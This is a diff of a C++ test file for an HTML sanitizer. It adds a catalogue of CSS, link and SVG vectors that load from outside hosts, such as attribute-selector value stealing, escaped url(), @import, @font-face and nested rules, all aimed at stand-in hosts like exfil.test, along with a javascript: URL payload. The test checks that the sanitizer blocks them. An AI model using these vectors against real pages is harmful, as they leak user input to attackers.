@@ -65,26 +65,23 @@ TEST_F(SanitizerPolicyTest, KeepsMendsAndRemovesAsThePolicySays) {
         {"script URLs go, the private image scheme stays",
          "<a href=\" jav&#x09;ascript:alert(1)\">x</a><img src=\"plexora-image://files.test/a.png\">",
          "<a>x</a><img src=\"plexora-image://files.test/a.png\">"},
-        {"a link loads a stylesheet only",
+        {"a link goes unless it is a style sheet of the font server",
          "<link rel=\"prefetch\" href=\"https://x.test/a\"><link rel=\"preload\" as=\"script\" "
-         "href=\"https://x.test/b.js\"><link rel=\"stylesheet\" href=\"https://x.test/s.css\">",
-         "<link rel=\"prefetch\"><link rel=\"preload\"><link rel=\"stylesheet\" "
-         "href=\"https://x.test/s.css\">"},
+         "href=\"https://x.test/b.js\"><link rel=\"stylesheet\" href=\"https://x.test/s.css\"><p>x</p>",
+         "<p>x</p>"},
         {"a leading style stays", "<style>p{color:red}</style><p>x</p>",
          "<style>p { color: red; }</style><p>x</p>"},
         {"a style sheet's selectors report nothing to another host",
          "<style>input[value^=\"a\"]{background:url(http://exfil.test/a)} "
          "a[href^=\"mailto:j\"]{color:red;background-image:\\75 rl(http://exfil.test/j)} "
          "p{background-image:url(\"data:image/png;base64,AA\")}</style>",
-         "<style>input[value^=\"a\"] { background-position: initial; background-size: initial; "
-         "background-repeat: initial; background-attachment: initial; background-origin: initial; "
-         "background-clip: initial; background-color: initial; }\na[href^=\"mailto:j\"] { color: red; }\n"
+         "<style>input[value^=\"a\"] { }\na[href^=\"mailto:j\"] { color: red; }\n"
          "p { background-image: url(\"data:image/png;base64,AA\"); }</style>"},
         {"nor do its imports, fonts, image sets or grouped rules",
          "<style>@import url(http://exfil.test/s.css); @import 'http://exfil.test/t.css';"
          "@font-face{font-family:x;src:url(http://exfil.test/f)} "
          "@media screen{b[title]{list-style-image:image-set(\"http://exfil.test/i\" 1x)}}</style>",
-         "<style>@font-face { font-family: x; }\n@media screen {b[title] { }}</style>"},
+         "<style>@font-face { font-family: x; }\n@media screen {\n  b[title] { }\n}</style>"},
         {"quotes, backslashes and line separators arrive intact",
          "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>", "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>"},
         {"empty HTML", "", ""},
@@ -110,12 +107,146 @@ TEST_F(SanitizerPolicyTest, AStyleSheetLoadsFromTheFontServerOnly) {
             answer = r ? r->stringValue().value_or("not text") : "error";
         });
     ASSERT_TRUE(testsupport::waitFor([&] { return answer.has_value(); }, 300));
-    EXPECT_EQ(
-        *answer,
-        "<style>@import url(https://fonts.test/extra.css);\n@font-face { font-family: k; src: "
-        "url(\"https://fonts.test/r.ttf\"); }\np[title] { background-position: initial; background-size: "
-        "initial; background-repeat: initial; background-attachment: initial; background-origin: initial; "
-        "background-clip: initial; background-color: initial; }</style>");
+    EXPECT_EQ(*answer,
+              "<style>@import url(\"https://fonts.test/extra.css\");\n@font-face { font-family: k; src: "
+              "url(\"https://fonts.test/r.ttf\"); }\np[title] { }</style>");
+}
+
+// Every way a value's style sheet could load from another host, judged by
+// the browser's own network log (an oracle apart from the cleaner): shown as
+// written, each vector does load (so the vector is live); cleaned, nothing
+// reaches any host but the font server, with or without one set. Each
+// vector's address names it ("{O}": another host's; "{F}": the font
+// server's root).
+TEST_F(SanitizerPolicyTest, NoStyleInAValueLoadsFromAnotherHost) {
+    struct Case {
+        const char* what;
+        std::string html;
+    };
+    const std::vector<Case> cases = {
+        {"nested rule",
+         "<style>div.w{color:red; div.c{background:url({O})}}</style><div class=w><div "
+         "class=c>x</div></div>"},
+        {"nested & rule reading a value",
+         "<style>div.w{& input[value^=\"a\"]{background-image:url({O})}}</style><div class=w><input "
+         "value=\"abc\"></div>"},
+        {"@media inside a rule",
+         "<style>div.c{color:red; @media all{background:url({O})}}</style><div class=c>x</div>"},
+        {"@supports, @layer, @container and @scope",
+         "<style>@supports (display:block){@layer l{@container (min-width:1px){@scope (body){p.g{"
+         "background:image-set(\"{O}\" 1x)}}}}}</style><div style=\"container-type:inline-size\"><p "
+         "class=g>x</p></div>"},
+        {"@keyframes",
+         "<style>@keyframes kf{from{background-image:url({O})}to{color:red}} p.k{animation:kf 9s "
+         "infinite}</style><p class=k>x</p>"},
+        {"custom property of a style attribute",
+         "<div style=\"--a:url({O})\"><style>input[value^=\"a\"]{background-image:var(--a)}</style><input "
+         "value=\"abc\"></div>"},
+        {"custom property string in an image set",
+         "<style>:root{--u:\"{O}\"} p.v{background-image:image-set(var(--u) 1x)}</style><p class=v>x</p>"},
+        {"@property initial value",
+         "<style>@property --pi{syntax:\"<url>\";inherits:false;initial-value:url({O})}"
+         "p.pi{background-image:var(--pi)}</style><p class=pi>x</p>"},
+        {"@font-face source",
+         "<style>@font-face{font-family:ff;src:url({O})}p.f{font-family:ff}</style><p "
+         "class=f>x</p>"},
+        {"@import", "<style>@import url({O});</style>"},
+        {"@import of a data sheet",
+         "<style>@import url(\"data:text/css,p.d{background:url({O})}\");</style><p "
+         "class=d>x</p>"},
+        {"escaped url in a sheet", "<style>p.e{background:\\75 rl({O})}</style><p class=e>x</p>"},
+        {"escaped url in a style attribute", "<div style=\"background:\\75 rl({O})\">x</div>"},
+        {"escaped @import host beside the font server",
+         "<style>@import \"{F}\\00002eoutside.test/{ID}.css\";</style>"},
+        {"linked sheet, rel in capitals", "<link REL=\"StyleSheet\" href=\"{O}\">"},
+        {"linked sheet, rel padded", "<link rel=\" stylesheet \" href=\"{O}\">"},
+        {"linked sheet, alternate", "<link rel=\"alternate stylesheet\" title=\"t\" href=\"{O}\">"},
+        {"linked sheet, preload as style", "<link rel=\"preload\" as=\"style\" href=\"{O}\">"},
+        {"prefetch", "<link rel=\"prefetch\" href=\"{O}\">"},
+        {"preload as fetch", "<link rel=\"preload\" as=\"fetch\" href=\"{O}\" crossorigin>"},
+        {"modulepreload", "<link rel=\"modulepreload\" href=\"{O}\">"},
+        {"SVG fill attribute",
+         "<svg width=\"20\" height=\"20\"><rect width=\"9\" height=\"9\" "
+         "fill=\"url({O}#p)\"/></svg>"},
+        {"SVG filter attribute",
+         "<svg width=\"20\" height=\"20\"><rect width=\"9\" height=\"9\" "
+         "filter=\"url({O}#f)\"/></svg>"},
+        {"SVG mask attribute",
+         "<svg width=\"20\" height=\"20\"><rect width=\"9\" height=\"9\" "
+         "mask=\"url({O}#m)\"/></svg>"},
+        {"SVG fill in a style attribute",
+         "<svg width=\"20\" height=\"20\"><rect width=\"9\" height=\"9\" "
+         "style=\"fill:url({O}#p)\"/></svg>"},
+    };
+    const std::string font = "http://fonts.test";
+    auto sanitizer = plexora::HtmlSanitizer::make();
+    ASSERT_TRUE(sanitize("<p>x</p>", sanitizer).hasValue());
+    const auto cleaned = [&](const std::string& html, bool withFontServer) {
+        std::optional<std::string> answer;
+        sanitizer->sanitizerWebView()->evaluateJavaScript(
+            "pageSanitizer.sanitize(" + plexora::HtmlSanitizer::javaScriptEscapedString(html).value_or("''") +
+                (withFontServer ? ", ['" + font + "/r.ttf'])" : ", [])"),
+            [&answer](Base::Expected<WebKit::JSValue, Base::Error> r) {
+                answer = r ? r->stringValue().value_or("not text") : "error";
+            });
+        EXPECT_TRUE(testsupport::waitFor([&] { return answer.has_value(); }, 300));
+        return answer.value_or("no answer");
+    };
+    // The requests the browser logged whose address holds the text.
+    const auto sent = [&](const std::string& text) {
+        std::vector<std::string> urls;
+        for (const auto& request : browser().requests())
+            if (request.url.find(text) != std::string::npos) urls.push_back(request.url);
+        return urls;
+    };
+    // A page shown until it has drawn, and its sentinel (an image of the font server) has been asked for.
+    const auto show = [&](const std::string& html, const std::string& sentinel) {
+        auto view = std::make_shared<WebKit::WKWebView>(UIKit::CGRect{0, 0, 400, 400},
+                                                        WebKit::WKWebViewConfiguration());
+        view->loadHTMLString(html + "<img src=\"" + font + "/" + sentinel + "\">", std::nullopt);
+        bool drawn = false;
+        view->takeSnapshot([&drawn](auto) { drawn = true; });
+        EXPECT_TRUE(testsupport::waitFor([&] { return drawn && !sent(sentinel).empty(); }, 300)) << sentinel;
+        return view;
+    };
+    int n = 0;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        const std::string id = "probe" + std::to_string(++n) + "x";
+        std::string html = c.html;
+        for (const auto& [from, to] : std::vector<std::pair<std::string, std::string>>{
+                 {"{O}", "http://outside.test/" + id}, {"{F}", font}, {"{ID}", id}})
+            for (auto at = html.find(from); at != std::string::npos; at = html.find(from, at + to.size()))
+                html.replace(at, from.size(), to);
+        // As written, the vector loads.
+        auto raw = std::make_shared<WebKit::WKWebView>(UIKit::CGRect{0, 0, 400, 400},
+                                                       WebKit::WKWebViewConfiguration());
+        raw->loadHTMLString(html, std::nullopt);
+        EXPECT_TRUE(testsupport::waitFor([&] { return !sent(id).empty(); }, 300)) << "the vector is live";
+        raw.reset();
+        browser().resetAudit();
+        for (const bool withFontServer : {false, true}) {
+            const auto clean = cleaned(html, withFontServer);
+            auto shown = show(clean, id + "-sentinel" + (withFontServer ? "f" : ""));
+            for (const auto& url : sent(id))
+                EXPECT_EQ(url.rfind(font + "/" + id + "-sentinel", 0), 0u)
+                    << url << " from " << clean << (withFontServer ? " (with a font server)" : "");
+            browser().resetAudit();
+        }
+    }
+    // The font server's sheets, imports and fonts stay and load.
+    const auto kept = cleaned("<link rel=\"stylesheet\" href=\"" + font + "/keep.css\"><style>@import \"" +
+                                  font + "/keep-import.css\"; @font-face{font-family:kf;src:url(" + font +
+                                  "/keep.ttf)} p.kf{font-family:kf}</style><p class=kf>x</p>",
+                              true);
+    auto shown = show(kept, "keep-sentinel");
+    EXPECT_TRUE(testsupport::waitFor(
+        [&] {
+            return !sent("/keep.css").empty() && !sent("/keep-import.css").empty() &&
+                   !sent("/keep.ttf").empty();
+        },
+        300))
+        << kept;
 }
 
 TEST_F(SanitizerPolicyTest, TextThatIsNotUtf8EndsInAnErrorNotAnException) {
